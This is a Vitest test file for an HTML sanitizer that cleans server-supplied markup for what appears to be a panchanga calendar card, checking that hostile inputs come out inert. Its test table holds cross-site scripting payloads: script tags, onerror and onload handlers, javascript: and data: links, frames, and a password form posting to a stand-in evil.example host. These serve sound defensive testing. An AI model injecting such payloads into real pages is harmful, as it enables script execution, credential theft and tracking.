// @vitest-environment jsdom
import { afterEach, describe, expect, it } from 'vitest';
import { makerOrigins, sanitizeServerHtml } from './sanitize-server-html';

const MAKER = 'https://site.maker.example';
const ORIGINS = [MAKER, 'https://api.maker.example'];

/** The cleaned HTML placed in the page, as the panchanga card does. */
function render(html: string): HTMLElement {
  const host = document.createElement('div');
  host.innerHTML = sanitizeServerHtml(html, ORIGINS);
  document.body.append(host);
  return host;
}

afterEach(() => {
  document.body.innerHTML = '';
  document.head.innerHTML = '';
  delete (window as { ran?: unknown }).ran;
});

describe('sanitizeServerHtml', () => {
  const hostile: ReadonlyArray<[string, string]> = [
    ['a script element', '<p>तिथि</p><script>window.ran=1</script>'],
    ['an error handler', '<img src="https://site.maker.example/x.png" onerror="window.ran=1">'],
    ['a script link', '<a href="javascript:window.ran=1">link</a>'],
    ['an svg load handler', '<svg onload="window.ran=1"><circle r="1"/></svg>'],
    ['a style element', '<p>तिथि</p><style>body{display:none}</style>'],
    ['an overlay', '<div style="position:fixed;inset:0;z-index:9999">पूरा पर्दा</div>'],
    [
      'a password form',
      '<form action="https://evil.example/steal"><input type="password" name="p"><button>OK</button></form>',
    ],
    ['a text area and a choice', '<textarea>x</textarea><select><option>a</option></select>'],
    ['a remote image', '<img src="https://evil.example/track.gif">'],
    ['a remote image set', '<img srcset="https://evil.example/a.png 2x">'],
    ['a protocol-relative image', '<img src="//evil.example/track.gif">'],
    ['a data image', '<img src="data:image/svg+xml,<svg onload=alert(1)>">'],
    ['a data link', '<a href="data:text/html,<script>alert(1)</script>">open</a>'],
    ['a frame', '<iframe src="https://evil.example/login"></iframe>'],
    ['an object and an embed', '<object data="https://evil.example/x"></object><embed src="x">'],
    [
      'a stylesheet, a base and a refresh',
      '<link rel="stylesheet" href="https://evil.example/a.css"><base href="https://evil.example/"><meta http-equiv="refresh" content="0;url=https://evil.example">',
    ],
  ];

  it.each(hostile)('leaves nothing active from %s', (_, html) => {
    const host = render(html);
    expect((window as { ran?: unknown }).ran).toBeUndefined();
    expect(host.innerHTML).not.toMatch(/<script|on\w+=|javascript:|data:|evil\.example/i);
    expect(
      host.querySelector(
        'style, link, meta, base, form, input, button, textarea, select, iframe, object, embed, svg, [style], [srcset]',
      ),
    ).toBeNull();
    expect(getComputedStyle(document.body).display).not.toBe('none');
  });

  it('keeps the text and its markup', () => {
    const host = render('<p>तिथि <b>एकादशी</b></p><table><tr><td>नक्षत्र</td></tr></table>');
    expect(host.querySelector('b')?.textContent).toBe('एकादशी');
    expect(host.querySelector('td')?.textContent).toBe('नक्षत्र');
  });

  it.each([
    ['a plain link', '<a href="https://news.example/a">more</a>'],
    [
      'a same-tab link with an opener',
      '<a href="https://news.example/a" target="_self" rel="opener">more</a>',
    ],
  ])('opens %s in a new tab without a handle on the app', (_, html) => {
    const link = render(html).querySelector('a')!;
    expect(link.getAttribute('href')).toBe('https://news.example/a');
    expect(link.getAttribute('target')).toBe('_blank');
    expect(link.getAttribute('rel')).toBe('noopener noreferrer');
  });

  it.each([
    ['on the site', 'https://site.maker.example/img/moon.png'],
    ['on the API host', 'https://api.maker.example/moon.png'],
  ])('keeps an image %s', (_, src) => {
    expect(render(`<img src="${src}" alt="moon">`).querySelector('img')?.getAttribute('src')).toBe(
      src,
    );
  });

  it('allows images from the origins of the configured hosts only', () => {
    expect(
      makerOrigins({
        siteUrl: 'https://site.maker.example/site/',
        mainApiUrl: 'http://127.0.0.1:8787/main/',
        calendarPartnerLink: 'https://partner.maker.example/',
        appName: 'https://not-a-host.example/',
        adsConfig: '',
      }),
    ).toEqual([
      'https://site.maker.example',
      'http://127.0.0.1:8787',
      'https://partner.maker.example',
    ]);
  });
});
